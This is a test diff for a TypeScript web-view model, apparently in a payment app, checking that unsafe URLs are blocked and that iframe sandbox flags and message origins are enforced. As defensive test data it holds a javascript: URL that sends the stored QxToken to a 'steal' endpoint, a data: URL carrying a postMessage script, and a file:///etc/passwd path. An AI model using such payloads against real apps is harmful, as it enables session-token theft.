@@ -1,6 +1,7 @@
 import type { ReactElement } from 'react';
 import { beforeEach, describe, expect, it, vi } from 'vitest';
 import { QxWebViewModel, isQuickPayReturn, isServiceAddress } from './qx_web_view_model';
+import { frameSandbox } from '../../../platform/web_view';
 import { digitId, type QxJSHost } from './qx_js';
 import { kvStore, StoreKeys } from '../../../platform/kv_store';
 import { platformCalls, clearPlatformCalls } from '../../../platform/call_log';
@@ -112,6 +113,49 @@ describe('QxWebViewModel', () => {
     const other = new QxWebViewModel('https://evil.example.com/', host);
     other.onHandler('backPage', [], location.origin);
     expect(host.calls).toHaveLength(3);
+  });
+
+  it.each([
+    ["javascript:fetch('http://127.0.0.1:5399/steal?t='+top.localStorage.getItem('qx.QxToken'))"],
+    ['data:text/html,<script>parent.postMessage(1,"*")</script>'],
+    ['notice.html'],
+    ['//evil.example.com/notice.html'],
+    ['http://evil.example.com/notice.html'],
+    ['file:///etc/passwd'],
+    // The app's own entry page is never loaded inside the app.
+    [`${location.origin}/`],
+    [`${location.origin}/index.html?x=1`],
+  ])('%s is not loaded, gets no cookies and no bridge', async (url) => {
+    kvStore.setString(StoreKeys.UserId, '10001');
+    kvStore.setString(StoreKeys.QxToken, 'tok');
+    const vm = new QxWebViewModel(url, host);
+    await vm.open();
+    expect([vm.loadable, vm.ready]).toEqual([false, false]);
+    expect(platformCalls('web_view')).toEqual([]);
+    vm.onHandler('backPage', [], location.origin);
+    expect(host.calls).toEqual([]);
+  });
+
+  it.each([
+    ['https://h5.example.com/a', true, false],
+    ['http://127.0.0.1:1/a.html', true, false],
+    [`${location.origin}/web/bridge_test.html`, true, true],
+  ])('%s loads (%s); keeps its origin in the frame: %s', (url, loadable, sameOrigin) => {
+    const vm = new QxWebViewModel(url, host);
+    expect([vm.loadable, vm.trusted]).toEqual([loadable, sameOrigin]);
+    const sandbox = frameSandbox({ sameOrigin: vm.trusted }).split(' ');
+    expect(sandbox).toEqual(expect.arrayContaining(['allow-scripts', 'allow-forms']));
+    expect(sandbox.includes('allow-same-origin')).toBe(sameOrigin);
+    expect(sandbox.some((t) => /top-navigation|popups/.test(t))).toBe(false);
+  });
+
+  it('takes a page\'s own navigation message only from the service\'s pages', () => {
+    const vm = new QxWebViewModel(own, host);
+    vm.onPageNavigate('sandh5payres://gohomepage', 'https://evil.example.com');
+    vm.onPageNavigate('sandh5payres://gohomepage', 'null');
+    expect(host.calls).toEqual([]);
+    vm.onPageNavigate('sandh5payres://gohomepage', location.origin);
+    expect(host.calls).toEqual(['close']);
   });
 
   it('closes once at the quick-pay return address', () => {
